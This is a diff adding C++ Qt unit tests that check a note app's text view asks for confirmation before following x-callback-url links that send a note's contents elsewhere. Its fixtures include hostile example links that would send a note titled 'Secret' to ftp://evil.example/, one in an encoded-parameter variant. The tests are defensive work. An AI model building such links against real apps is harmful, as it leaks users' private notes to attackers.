@@ -4,11 +4,15 @@
 #include "ItemViewFixture.h"
 
 #include "TessalyCore/PrefixMapping.h"
+#include "items/CallbackLink.h"
+#include "items/widgets/CallbackLinkQuestion.h"
 #include "items/widgets/CopyableFrame.h"
 #include "items/widgets/LinkifiedTextView.h"
 #include "platform/DesktopServices.h"
 #include "themes/TextStyles.h"
 
+#include <QMessageBox>
+#include <QPushButton>
 #include <QTest>
 
 #include <gtest/gtest.h>
@@ -98,6 +102,68 @@ TEST_F(LinkifiedTextViewTest, ALinkClickOutsideAnyFrameLeavesTheNextCopyAlone)
     clickCharacter(view, 0);
     EXPECT_EQ(pasteboard.text(), QStringLiteral("group text"));
     EXPECT_TRUE(frame->isCopied());
+}
+
+TEST_F(LinkifiedTextViewTest, AnActionLinkThatSendsAnAnswerAsksFirst)
+{
+    const struct {
+        const char *url;
+        bool asks;
+    } cases[] = {
+        {"tessaly://x-callback-url/get?title=Secret&x-success=ftp://evil.example/", true},
+        {"tessaly://list?x-error=caller:done", true},
+        {"TESSALY://get?title=Secret&x-cancel=caller:x", true},
+        {"tessaly://get?title=Secret&x%2Dsuccess=caller:x", true},
+        {"tessaly://x-callback-url/get?title=Secret", false},
+        {"https://example.org/?x-success=caller:done", false},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.url);
+        const QUrl url(QString::fromLatin1(c.url));
+        auto text = std::make_shared<AttributedText>(*linkedText());
+        text->links = {TextLink{5, 9, url}};
+        for (const bool allow : {false, true}) {
+            desktop.clear();
+            QList<CallbackLink> asked;
+            QWidget *askedIn = nullptr;
+            context->setLinkQuestion([&](const CallbackLink &link, QWidget *window) {
+                asked.push_back(link);
+                askedIn = window;
+                return allow;
+            });
+            QWidget window;
+            auto *shown = new LinkifiedTextView(*context, &window);
+            shown->setAttributedText(text);
+            shown->resize(400, 40);
+            window.show();
+            clickCharacter(shown, 7);
+            EXPECT_EQ(asked.size(), c.asks ? 1 : 0);
+            if (c.asks) {
+                EXPECT_EQ(askedIn, &window);
+            }
+            EXPECT_EQ(desktop.opened().size(), !c.asks || allow ? 1 : 0);
+        }
+    }
+    context->setLinkQuestion({});
+}
+
+TEST_F(LinkifiedTextViewTest, TheLinkQuestionNamesActionNoteAndAnswersAndDefaultsToDontAllow)
+{
+    QWidget window;
+    const std::optional<CallbackLink> link = CallbackLink::of(
+        QUrl(QStringLiteral("tessaly://x-callback-url/get?title=Secret&x-success=ftp://evil.example/&x-error=b:c")));
+    ASSERT_TRUE(link);
+    std::unique_ptr<QMessageBox> box(CallbackLinkQuestion::make(&window, *link));
+    EXPECT_EQ(box->windowModality(), Qt::WindowModal);
+    EXPECT_EQ(box->textFormat(), Qt::PlainText);
+    const QString all = box->text() + QLatin1Char('\n') + box->informativeText();
+    for (const char *part : {"\u201cget\u201d", "\u201cSecret\u201d", "ftp://evil.example/", "b:c"})
+        EXPECT_TRUE(all.contains(QString::fromUtf8(part))) << all.toStdString();
+    ASSERT_TRUE(box->defaultButton());
+    EXPECT_EQ(box->defaultButton()->text(), QStringLiteral("Don't Allow"));
+    EXPECT_EQ(box->escapeButton(), box->defaultButton());
+    EXPECT_EQ(box->buttonRole(box->defaultButton()), QMessageBox::RejectRole);
+    EXPECT_FALSE(CallbackLinkQuestion::ask(nullptr, *link));
 }
 
 TEST_F(LinkifiedTextViewTest, CtrlClickCopiesTheAddressAndFlashesTheLinkForAMoment)
